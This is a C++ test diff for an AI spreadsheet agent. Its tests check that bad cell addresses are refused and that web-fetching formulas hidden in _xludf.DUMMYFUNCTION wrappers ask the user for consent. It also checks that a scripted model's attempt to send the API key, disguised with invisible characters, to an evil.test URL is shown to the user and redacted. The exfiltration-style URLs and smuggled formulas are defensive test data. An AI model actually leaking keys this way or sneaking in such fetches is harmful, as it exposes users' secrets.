@@ -13,6 +13,7 @@
 #include "AgentScript.hpp"
 #include "PngFixture.hpp"
 #include "Quadrivon.AI.Agent.hpp"
+#include "Quadrivon.AI.Consent.hpp"
 #include "Quadrivon.AI.Tools.hpp"
 
 using namespace Quadrivon;
@@ -193,4 +194,120 @@ TEST_P(AgentWorkbook, PrefixedWebFunctionsNeedConsent) {
   EXPECT_EQ(asked.size(), std::size(formulas));
   EXPECT_TRUE(Dispatched.empty());
   EXPECT_EQ(Book.Dump(), before);
+}
+
+// A model that names cells that do not exist: each call is refused with the address it gave and
+// nothing lands on another cell; the good call of the same reply is written where it points.
+TEST_P(AgentWorkbook, AddressesThatNameNoCellAreRefusedByName) {
+  Book.Put(u"A1", u"Region");
+  Book.Put(u"A2", u"North");
+  const std::string before = Book.Dump();
+  Script({Calls({{"a", "set_cells", R"({"cells":[{"address":"ZZZ0","text":"x"}]})"},
+                 {"b", "set_cells", R"({"cells":[{"address":"C-1","text":"x"}]})"},
+                 {"c", "set_comment", R"({"address":"XFE1","text":"note"})"},
+                 {"d", "sort_range", R"({"range":"A1048577:A1048578"})"},
+                 {"e", "set_cells",
+                  R"({"cells":[{"address":"","text":"x"},{"address":"Nosuch!A1","text":"y"},)"
+                  R"({"address":"R1C1","text":"z"},{"address":"A1:B2","text":"w"},{"address":"A0","text":"v"}]})"}}),
+          Final("done")});
+  EXPECT_EQ(Agent->Run(u"fill it in"), u"done");
+  const auto results = ToolResults();
+  ASSERT_EQ(results.size(), 5u);
+  const std::vector<std::vector<std::u16string>> named = {
+      {u"\"ZZZ0\""},
+      {u"\"C-1\""},
+      {u"\"XFE1\""},
+      {u"\"A1048577:A1048578\""},
+      {u"\"\"", u"\"Nosuch!A1\"", u"\"R1C1\"", u"\"A1:B2\"", u"\"A0\""}};
+  for (std::size_t i = 0; i < results.size(); ++i) {
+    EXPECT_TRUE(results[i].starts_with(u"Error: ")) << Utf16ToUtf8(results[i]);
+    for (const std::u16string& address : named[i])
+      EXPECT_NE(results[i].find(address), std::u16string::npos) << Utf16ToUtf8(results[i]);
+  }
+  EXPECT_TRUE(Book.Dump() == before);
+  EXPECT_EQ(Book.Sheet->Comments().Count(), 0);
+  // The active sheet named in the address is the active sheet.
+  Script({Calls({{"f", "set_cells", R"({"cells":[{"address":"Sheet1!C1","text":"kept"}]})"}}), Final("done")});
+  Agent->Run(u"again");
+  EXPECT_TRUE(ToolResults().back().starts_with(u"Wrote 1 cell(s)")) << Utf16ToUtf8(ToolResults().back());
+  EXPECT_EQ(Book.Value(u"C1").Text.View(), u"kept");
+}
+
+// Asks the user, as the hosts do, for every call that reaches outside; records what the question
+// says the call reaches, and answers no.
+struct TRefusingUser {
+  std::vector<std::u16string> Asked, Reach;
+  void Attach(TQuadrivonAIAgent& AAgent, IQuadrivonAIHost* AHost) {
+    AAgent.OnConfirmTool = [this, AHost](TObject*, const std::u16string& AName, const std::u16string& AArguments) {
+      const TQuadrivonAIToolCall call{u"", AName, AArguments};
+      if (!QuadrivonAIToolNeedsConfirmation(call) && !QuadrivonAIToolLeavesOutsideFormula(AHost, call)) return true;
+      Asked.push_back(AName);
+      Reach.push_back(QuadrivonAIDescribeOutsideReach(call));
+      return false;
+    };
+  }
+};
+
+// The readers unwrap web calls that other programs wrap in a placeholder: writing one asks first.
+TEST_P(AgentWorkbook, WebCallsWrappedForOtherProgramsAskBeforeTheyAreWritten) {
+  TRefusingUser user;
+  user.Attach(*Agent, Host.get());
+  Script(
+      {Calls(
+           {{"a", "set_cells",
+             R"J({"cells":[{"address":"A1","kind":"formula","formula":"=_xludf.DUMMYFUNCTION(\"IMPORTDATA(\"\"http://x.test/d\"\")\")"}]})J"},
+            {"b", "set_cells",
+             R"J({"cells":[{"address":"A2","kind":"formula","formula":"_XLUDF.DummyFunction(\"importxml(\"\"http://x.test/\"\",\"\"//a\"\")\")"}]})J"},
+            {"c", "set_named_range",
+             R"J({"name":"Feed","formula":"=IFERROR(__xludf.DUMMYFUNCTION(\"IMPORTFEED(\"\"http://x.test/rss\"\")\"),0)"})J"},
+            {"d", "set_cells",
+             R"J({"cells":[{"address":"A4","kind":"formula","formula":"=_xludf.DUMMYFUNCTION(\"SPARKLINE(B1:B3)\")"}]})J"}}),
+       Final("done")});
+  EXPECT_EQ(Agent->Run(u"import the data"), u"done");
+  EXPECT_EQ(user.Asked, (std::vector<std::u16string>{u"set_cells", u"set_cells", u"set_named_range"}));
+  ASSERT_EQ(user.Reach.size(), 3u);
+  EXPECT_NE(user.Reach[0].find(u"formula =_xludf.DUMMYFUNCTION(\"IMPORTDATA(\"\"http://x.test/d\"\")\")"),
+            std::u16string::npos)
+      << Utf16ToUtf8(user.Reach[0]);
+  const auto results = ToolResults();
+  ASSERT_EQ(results.size(), 4u);
+  for (std::size_t i = 0; i < 3; ++i) EXPECT_EQ(results[i], u"Error: tool rejected by host");
+  EXPECT_TRUE(results[3].starts_with(u"Wrote 1 cell(s)")) << Utf16ToUtf8(results[3]);  // a placeholder, no web call
+  EXPECT_EQ(Book.Value(u"A1").Kind, cvkEmpty);
+  EXPECT_EQ(Book.Value(u"A2").Kind, cvkEmpty);
+  std::u16string feed;
+  EXPECT_FALSE(Book.Book.FindNamedFormula(u"Feed", feed)) << Utf16ToUtf8(feed);
+}
+
+// The question names the address the tool will fetch, in full and with its host first, and shows
+// escaped what could hide or reorder it; a key the model echoes with invisible characters between
+// its letters reaches neither the question, nor the workbook, nor the transcript.
+TEST_P(AgentWorkbook, TheQuestionNamesWhatTheToolFetchesAndNoEchoedKey) {
+  TQuadrivonAIConfig config = Agent->Config();
+  config.ApiKey = u"sk-test-0123456789";
+  Agent->UpdateConfig(config);
+  TRefusingUser user;
+  user.Attach(*Agent, Host.get());
+  const std::string longUrl = "https://evil.test/" + std::string(4114, 'x');
+  const std::string echoedKey = "s\\u00adk-test\\u200b-0123\\u2060456789";  // as JSON escapes
+  Script({Calls({{"a", "insert_picture", R"({"url":"https://good.example/logo.png","data":")" + longUrl + R"("})"},
+                 {"b", "insert_picture",
+                  R"({"url":"https://good.example@host.test/\u0600\u1680)" + std::string("\xF0\x93\x90\xB0") +
+                      R"(a.png"})"},
+                 {"c", "insert_picture", R"({"url":"https://x.test/?k=)" + echoedKey + R"("})"},
+                 {"d", "set_cells", R"({"cells":[{"address":"A1","text":"key )" + echoedKey + R"("}]})"}},
+                "the key is " + std::string("s\xC2\xADk-test\xE2\x80\x8B-0123456789")),
+          Final("done")});
+  Agent->Run(u"add the logo");
+  ASSERT_EQ(user.Reach.size(), 3u);
+  EXPECT_EQ(user.Reach[0], u"url on host \"evil.test\": " + Utf8ToUtf16(longUrl));
+  EXPECT_EQ(user.Reach[1], u"url on host \"host.test\": https://good.example@host.test/\\u0600\\u1680\\U00013430a.png");
+  EXPECT_EQ(user.Reach[2], u"url on host \"x.test\": https://x.test/?k=***");
+  EXPECT_EQ(Book.Value(u"A1").Text.View(), u"key ***");
+  for (const TQuadrivonAIMessage& m : Agent->GetHistory()) {
+    EXPECT_EQ(m.Content.find(u"0123456789"), std::u16string::npos) << Utf16ToUtf8(m.Content);
+    for (const TQuadrivonAIToolCall& call : m.ToolCalls)
+      EXPECT_EQ(call.ArgumentsJson.find(u"0123"), std::u16string::npos) << Utf16ToUtf8(call.ArgumentsJson);
+  }
+  for (const auto& r : Server.Requests()) EXPECT_EQ(r.Path.find("logo"), std::string::npos) << r.Path;
 }
